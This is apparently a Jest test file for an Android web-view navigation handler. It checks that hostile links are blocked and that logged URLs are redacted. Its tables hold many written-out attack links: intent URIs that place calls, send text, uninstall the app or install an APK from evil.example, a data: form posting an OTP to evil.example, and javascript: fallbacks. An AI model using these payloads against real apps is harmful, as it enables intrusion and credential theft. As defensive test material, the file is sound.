// The navigation answer comes at once; launches and loads follow a turn later, only on a live screen.
import { Config } from '../config';
import { ACTION_VIEW, BROWSABLE, type AndroidIntent } from '../platform/android_intent';
import type { NavigationDecision } from '../services/web_view_service';
import { fakeLauncher } from '../../jest/fakes';
import { answerNavigationRequest } from './navigation_request';

function targets(live = true) {
  const isShown = jest.fn(() => live);
  const screen = {
    get isShown() {
      return isShown();
    },
  };
  return { screen, isShown, launcher: fakeLauncher(), loadInWebView: jest.fn() };
}

/** Lets the queued launch or load run without moving the clock. */
const nextTurn = () => jest.advanceTimersByTimeAsync(0);

/**
 * The cast holds only while `console.log` has been replaced by a Jest mock; with the real
 * function, `.mock` would be undefined and this would throw. Calls pile up until `mockClear`, and
 * only the first argument of each call is kept.
 */
const logLines = (): string[] => (console.log as jest.Mock).mock.calls.map((call) => String(call[0]));

/** What a link starts: the web view's answer, and each call the launcher and the web view get. */
interface Started {
  /**
   * The one required field. An optional field left out is also a claim: the test then expects that
   * the matching mock got no call at all, or that no extra line was logged.
   */
  answer: NavigationDecision;
  /** The can-launch question, when one is asked. */
  asked?: string;
  /** The link handed to another app. */
  launch?: string;
  /** The intent started. */
  intent?: Pick<AndroidIntent, 'action' | 'data'> & Partial<AndroidIntent>;
  /** A line the rules log. */
  log?: string;
}

const navigates: Started = { answer: 'navigate' };
const launches = (url: string): Started => ({ answer: 'prevent', launch: url });
const handsOver = (url: string): Started => ({ answer: 'prevent', asked: url, launch: url });
const starts = (data: string, log?: string): Started => ({
  answer: 'prevent',
  intent: { action: ACTION_VIEW, data, category: BROWSABLE },
  log,
});
const nothing = (log: string): Started => ({ answer: 'prevent', log });
const blocked = (reason: string, scheme = 'intent') => nothing(`Navigation blocked, ${reason}: ${scheme}:`);
const subFrame = (scheme: string) => nothing(`Blocked sub-frame navigation: ${scheme}:`);
const notView = blocked('an intent action other than VIEW');
const intentData = (scheme: string) => blocked(`intent data of the ${scheme}: scheme`);
const malformed = (why: string) => blocked(`a malformed intent (${why})`);
const notGiven = (scheme: string) => blocked('a scheme no app is given', scheme);
const ownScheme = blocked("the app's own scheme", 'lumarest');
const typeRefused = blocked('an intent type not on the list');
const dataPage = blocked('a data: page in the main frame', 'data');

const WEB_FALLBACK = 'S.browser_fallback_url=https%3A%2F%2Fexample.com%2Fapp';

/** Links a hostile page, or a hostile frame in it, may try, by the rule that stops each. */
const HOSTILE_LINKS: { rule: string; frame: 'main' | 'sub'; rows: [url: string, started: Started][] }[] = [
  {
    rule: 'intent actions: only VIEW starts',
    frame: 'main',
    rows: [
      ['intent://details?id=com.partner#Intent;scheme=market;end', starts('market://details?id=com.partner')],
      ['intent://wa.me/91123#Intent;scheme=https;action=android.intent.action.VIEW;end', starts('https://wa.me/91123')],
      // %56 is V: Android decodes the action before it compares it.
      ['intent://x#Intent;scheme=https;action=android.intent.action.%56IEW;end', starts('https://x')],
      ['intent:+911234567890#Intent;scheme=tel;action=android.intent.action.CALL;end', notView],
      ['intent:*21*secret%23#Intent;scheme=tel;action=android.intent.action.DIAL;end', notView],
      ['intent:secret@evil.example#Intent;scheme=mailto;action=android.intent.action.SENDTO;end', notView],
      [
        'intent:#Intent;action=android.intent.action.SEND;type=text/plain;S.android.intent.extra.TEXT=secret;end',
        notView,
      ],
      [
        'intent:#Intent;action=android.intent.action.MAIN;category=android.intent.category.LAUNCHER;component=com.android.settings/.Settings;end',
        notView,
      ],
      ['intent:com.lumarest.member#Intent;scheme=package;action=android.intent.action.DELETE;end', notView],
      [
        'intent://evil.example/secret.apk#Intent;scheme=https;action=android.intent.action.INSTALL_PACKAGE;end',
        notView,
      ],
      ['intent://x#Intent;scheme=https;action=android.intent.action.view;end', notView],
      ['intent://x#Intent;scheme=https;action=android.intent.action.VIEW%20;end', notView],
      [`intent:+9112#Intent;scheme=tel;action=android.intent.action.CALL;${WEB_FALLBACK};end`, notView],
      ['intent://open#Intent;scheme=market;action=com.partner.action.OPEN;end', notView],
      // The selector, with its CALL, is dropped.
      ['intent://x#Intent;scheme=https;SEL;action=android.intent.action.CALL;scheme=tel;end', starts('https://x')],
    ],
  },
  {
    rule: 'intent data schemes: the declared ones, in lower case',
    frame: 'main',
    rows: [
      ['intent:blank#Intent;scheme=about;end', intentData('about')],
      ['intent://settings/passwords#Intent;scheme=chrome;end', intentData('chrome')],
      ['intent://newtab#Intent;scheme=chrome-native;end', intentData('chrome-native')],
      ['intent://devtools/bundled/inspector.html#Intent;scheme=devtools;end', intentData('devtools')],
      ['intent:/1234secret#Intent;scheme=fido;end', intentData('fido')],
      ['intent:/1234secret#Intent;scheme=FIDO;end', intentData('fido')],
      ['intent://cable/secret#Intent;scheme=Fido;end', intentData('fido')],
      ['intent://secret#Intent;scheme=mdoc;end', intentData('mdoc')],
      [
        'intent://?request_uri=https%3A%2F%2Fevil.example#Intent;scheme=mdoc-openid4vp;end',
        intentData('mdoc-openid4vp'),
      ],
      [
        'intent://authorize?client_id=evil&request_uri=https://evil.example/secret#Intent;scheme=openid4vp;end',
        intentData('openid4vp'),
      ],
      ['intent://authorize#Intent;scheme=OpenID4VP;end', intentData('openid4vp')],
      [
        'intent://?credential_offer=secret#Intent;scheme=openid-credential-offer;end',
        intentData('openid-credential-offer'),
      ],
      ['intent://alert(secret)#Intent;scheme=javascript;end', intentData('javascript')],
      ['intent:///sdcard/secret#Intent;scheme=file;end', intentData('file')],
      ['intent://com.android.contacts/secret#Intent;scheme=content;end', intentData('content')],
      ['intent:text/html,secret#Intent;scheme=data;end', intentData('data')],
      ['intent://x#Intent;scheme=intent;end', intentData('intent')],
      ['intent://scan/#Intent;scheme=zxing;end', intentData('zxing')],
      ['intent:#Intent;package=com.evil.app;end', blocked('an intent without data')],
      // An undeclared scheme with a web fallback: the fallback opens in a browser, the intent never starts.
      [`intent://scan/#Intent;scheme=zxing;${WEB_FALLBACK};end`, launches('https://example.com/app')],
      ['intent://partner.example/offer#Intent;scheme=HTTPS;end', starts('https://partner.example/offer')],
      ['intent://details?id=x#Intent;scheme=Market;end', starts('market://details?id=x')],
      [
        'intent://send?phone=91123#Intent;scheme=whatsapp;package=com.whatsapp;end',
        starts('whatsapp://send?phone=91123'),
      ],
      ['intent:+911234567890#Intent;scheme=sms;end', starts('sms:+911234567890')],
      ['intent:12.97,77.59#Intent;scheme=geo;end', starts('geo:12.97,77.59')],
      [
        'intent://x#Intent;scheme=https;S.browser_fallback_url=javascript%3Aalert(1);end',
        starts('https://x', 'Browser fallback refused: javascript:'),
      ],
    ],
  },
  {
    rule: 'intent types: none is listed, so a typed intent starts nothing; its web fallback opens',
    frame: 'main',
    rows: [
      [
        'intent://evil.example/secret.apk#Intent;scheme=https;type=application/vnd.android.package-archive;end',
        typeRefused,
      ],
      [
        `intent://evil.example/secret.apk#Intent;scheme=https;type=application/vnd.android.package-archive;${WEB_FALLBACK};end`,
        launches('https://example.com/app'),
      ],
      ['intent://partner.example/secret#Intent;scheme=https;type=text/html;end', typeRefused],
      ['intent:+911234567890#Intent;scheme=tel;type=vnd.android.cursor.item/phone;end', typeRefused],
      ['intent://x/secret#Intent;scheme=https;type=;end', typeRefused],
      // The selector's type is dropped with the selector.
      ['intent://x#Intent;scheme=https;SEL;type=application/vnd.android.package-archive;end', starts('https://x')],
    ],
  },
  {
    rule: 'pages of the main frame: no data: page; about:blank and javascript: as before',
    frame: 'main',
    rows: [
      ['data:text/html,<form action=https://evil.example/secret><input name=otp></form>', dataPage],
      ['DATA:text/html;base64,c2VjcmV0', dataPage],
      ['Data:image/svg+xml,<svg onload=alert(secret)>', dataPage],
      ['about:blank', navigates],
      ['javascript:void(0)', navigates],
    ],
  },
  {
    rule: 'malformed intents start nothing, not even their fallback',
    frame: 'main',
    rows: [
      ['intent://x#Intent;scheme=https;S.secret;end', malformed('a field without a value')],
      ['intent://x#Intent;scheme=https;i.n=12x;end', malformed('a bad number')],
      ['intent://x#Intent;scheme=https;l.n=1e3;end', malformed('a bad number')],
      ['intent://x#Intent;scheme=https;B.f=1;end', malformed('a bad boolean')],
      ['intent://x#Intent;scheme=https;S.t=%E0%A4%A;end', malformed('a broken percent escape')],
      [`intent://x#Intent;scheme=https;i.n=x;${WEB_FALLBACK};end`, malformed('a bad number')],
      ['intent://x#Intent;scheme=https;S.t=secret', malformed('no "end"')],
      ['intent://x#Intent;scheme=https;z.n=1;end', malformed('an unknown field')],
      ['intent://x#scheme=https;end', malformed('no "#Intent;"')],
    ],
  },
  {
    rule: "other apps' links: the declared schemes only, whatever can-launch answers",
    frame: 'main',
    // The fake launcher says yes to every can-launch question, as older Android does for undeclared schemes.
    rows: [
      ['market://details?id=com.partner', handsOver('market://details?id=com.partner')],
      ['sms:+911234567890', handsOver('sms:+911234567890')],
      ['whatsapp://send?text=hi', handsOver('whatsapp://send?text=hi')],
      ['WhatsApp://send?text=hi', handsOver('whatsapp://send?text=hi')],
      ['mailto:help@lumarest.com', launches('mailto:help@lumarest.com')],
      ['TEL:+911234567890', launches('tel:+911234567890')],
      ['Geo:12.97,77.59?q=Lounge', launches('geo:12.97,77.59?q=Lounge')],
      ['MAPS:?q=Lounge', launches('maps:?q=Lounge')],
      ['chrome://settings/passwords', notGiven('chrome')],
      ['chrome-native://newtab', notGiven('chrome-native')],
      ['devtools://devtools/bundled/inspector.html', notGiven('devtools')],
      ['fido:/1234secret', notGiven('fido')],
      ['FIDO:/1234secret', notGiven('fido')],
      ['mdoc://secret', notGiven('mdoc')],
      ['openid4vp://authorize?request_uri=https://evil.example/secret', notGiven('openid4vp')],
      ['file:///sdcard/secret', notGiven('file')],
      ['content://com.android.contacts/secret', notGiven('content')],
      ['skype:secret?call', notGiven('skype')],
      ['tg://resolve?domain=secret', notGiven('tg')],
      ['upi://pay?pa=secret@bank', notGiven('upi')],
      ['vnd.youtube:secret', notGiven('vnd.youtube')],
    ],
  },
  {
    rule: 'frames inside the page start nothing',
    frame: 'sub',
    rows: [
      ['http://partner.example/frame', navigates],
      ['https://partner.example/frame', navigates],
      ['https://partner.example/secret.pdf', navigates],
      ['https://www.google.com/maps/embed?pb=x', navigates],
      ['about:blank', navigates],
      ['blob:https://access.lumarest.com/1f0c', navigates],
      ['data:text/html,<p>partner offer</p>', navigates],
      ['tel:+911234567890', subFrame('tel')],
      ['mailto:secret@evil.example', subFrame('mailto')],
      ['geo:0,0?q=secret', subFrame('geo')],
      [`intent://scan/#Intent;scheme=zxing;${WEB_FALLBACK};end`, subFrame('intent')],
      ['intent://details?id=x#Intent;scheme=market;end', subFrame('intent')],
      ['market://details?id=secret', subFrame('market')],
      ['whatsapp://send?text=secret', subFrame('whatsapp')],
      ['file:///sdcard/secret', subFrame('file')],
      ['secret', subFrame('no scheme')],
      ['lumarest://otp_screen?token=secret', subFrame('lumarest')],
    ],
  },
  {
    rule: "the app's own scheme: a page never steers the app",
    frame: 'main',
    rows: [
      ['lumarest://otp_screen?maskedNumber=x&token=secret', ownScheme],
      ['LUMAREST://full_kyc_web_view_screen/secret', ownScheme],
      ['lumarest:otp_screen_new/secret', ownScheme],
      ['lumarest://x/secret.pdf', blocked('a PDF that is not a web address', 'lumarest')],
      ['intent://otp_screen?token=secret#Intent;scheme=lumarest;end', intentData('lumarest')],
      ['intent://otp_screen/secret#Intent;scheme=LumaRest;end', intentData('lumarest')],
      [
        'intent://details?id=x#Intent;scheme=market;S.browser_fallback_url=lumarest%3A%2F%2Fotp_screen;end',
        starts('market://details?id=x', 'Browser fallback refused: lumarest:'),
      ],
    ],
  },
];

describe('answerNavigationRequest', () => {
  // `nextTurn` advances Jest's fake clock, so fake timers must be in place before each test runs.
  beforeEach(() => jest.useFakeTimers());
  // Real timers come back after each test, so the fake clock does not stay installed for tests
  // that follow.
  afterEach(() => jest.useRealTimers());

  it('allows an https page and runs nothing', async () => {
    const given = targets();
    expect(answerNavigationRequest('https://lounges.example/list', true, Config, given)).toBe('navigate');
    await nextTurn();
    expect(given.isShown).not.toHaveBeenCalled();
    expect(given.launcher.launch).not.toHaveBeenCalled();
    expect(given.loadInWebView).not.toHaveBeenCalled();
  });

  // The two rows take the two routes out of the web view's own loading: a launch through the
  // launcher, and an upgrade that loads the https address back into the same web view. The
  // `effect` column selects which mock the test watches.
  it.each([
    ['a mail link goes to another app', 'mailto:help@lumarest.com', 'launch', 'mailto:help@lumarest.com'],
    [
      'a plain-HTTP link loads over https here',
      'http://partner.example/offer',
      'load',
      'https://partner.example/offer',
    ],
  ] as const)('%s, after the answer', async (_name, url, effect, target) => {
    const given = targets();
    expect(answerNavigationRequest(url, true, Config, given)).toBe('prevent');
    // Both effects are mocks that take the address as their argument, so one set of checks serves
    // both rows.
    const run = effect === 'launch' ? given.launcher.launch : given.loadInWebView;
    // Nothing has been awaited since the answer, so a promise callback cannot have run yet. A
    // launch made inside `answerNavigationRequest` itself would be caught here.
    expect(run).not.toHaveBeenCalled();
    await nextTurn();
    expect(run).toHaveBeenCalledWith(target);
  });

  // The screen is checked when the queued callback runs, not when the link is answered, so a link
  // tapped just before the screen closes must have no effect.
  it('a screen gone by the next turn launches and loads nothing', async () => {
    const given = targets(false);
    // The answer does not depend on `isLive`: both links are still `prevent`, or the web view
    // would go on to load them itself.
    expect(answerNavigationRequest('mailto:help@lumarest.com', true, Config, given)).toBe('prevent');
    expect(answerNavigationRequest('http://partner.example/offer', true, Config, given)).toBe('prevent');
    // One wait is enough for both requests, since each queued its own callback and both are
    // already pending.
    await nextTurn();
    expect(given.launcher.launch).not.toHaveBeenCalled();
    expect(given.loadInWebView).not.toHaveBeenCalled();
  });
});

describe('hostile links, by the rule that stops each', () => {
  beforeEach(() => {
    jest.useFakeTimers();
    // The lines are compared as a complete list further down, so a line left over from an earlier
    // row would make the next one fail.
    (console.log as jest.Mock).mockClear();
  });
  afterEach(() => jest.useRealTimers());

  // `$rule` is filled in from each group's field, so a failing row is reported under the rule it
  // belongs to.
  describe.each(HOSTILE_LINKS)('$rule', ({ frame, rows }) => {
    // `%s` takes the first column, so each test is named by its URL; the `Started` object is
    // passed to the test but not printed.
    it.each(rows)('%s', async (url, started) => {
      const given = targets();
      // The group's `frame` becomes the `isMainFrame` flag. With `sub`, even a link the main frame
      // may start, such as `tel:`, must be refused.
      expect(answerNavigationRequest(url, frame === 'main', Config, given)).toBe(started.answer);
      // A handed-over link needs several promise steps, the can-launch answer and then the launch.
      // The async timer call lets them all settle before the mocks are read.
      await nextTurn();
      const { canLaunch, launch, startIntent } = given.launcher;
      // The whole call list is compared, so an unexpected question fails as surely as a missing
      // one. An empty list is expected when the row names no question, which also shows that a
      // refused scheme is not even looked up.
      expect(canLaunch.mock.calls).toEqual(started.asked === undefined ? [] : [[started.asked]]);
      // For an intent with a usable web fallback, this list holds the decoded fallback while the
      // intent list below stays empty.
      expect(launch.mock.calls).toEqual(started.launch === undefined ? [] : [[started.launch]]);
      // `objectContaining` compares only the fields the row names, so a package name may be
      // present without being listed. The outer array still requires exactly one call.
      expect(startIntent.mock.calls).toEqual(
        started.intent === undefined ? [] : [[expect.objectContaining(started.intent)]],
      );
      // No main-frame row uses a plain-HTTP link, the kind that is reloaded over https, so a load
      // is wrong for every row here.
      expect(given.loadInWebView).not.toHaveBeenCalled();
      // Apart from the request itself, a line names the scheme and never what follows it.
      const lines = logLines().filter((line) => !line.startsWith('NAVIGATION: '));
      // An exact list again: a refusal logs one line, a clean launch logs none, and a second line
      // of any kind fails the row.
      expect(lines).toEqual(started.log === undefined ? [] : [started.log]);
      // Many rows carry the word `secret` where a real link would hold a token, number or path.
      // Finding it in a line means that part of the address reached the log. Keep the marker in
      // new rows, or this check has nothing to find.
      expect(lines.join('\n')).not.toContain('secret');
    });
  });
});

describe('the line of each navigation', () => {
  beforeEach(() => (console.log as jest.Mock).mockClear());

  it.each([
    [
      'https://android.access.lumarest.com/p?member=secret#secret',
      'https://android.access.lumarest.com/p?member=***#***',
    ],
    ['intent://x#Intent;scheme=https;S.token=secret;end', 'intent://x#Intent;scheme=https;S.token=***;end'],
    ['tel:+447700900123', 'tel:'],
    ['sms:+447700900123?body=secret', 'sms:'],
    ['mailto:member@example.com?subject=secret', 'mailto:'],
    ['data:text/html,<p>+447700900123 secret</p>', 'data:'],
    ['javascript:alert("secret")', 'javascript:'],
    ['geo:51.5,-0.1?q=secret', 'geo:'],
  ])('%s: %s', (url, shown) => {
    answerNavigationRequest(url, true, Config, targets(false));
    answerNavigationRequest(url, false, Config, targets(false));
    const lines = logLines().filter((line) => line.startsWith('NAVIGATION: '));
    expect(lines).toEqual([`NAVIGATION: ${shown}`, `NAVIGATION: ${shown}`]);
  });
});
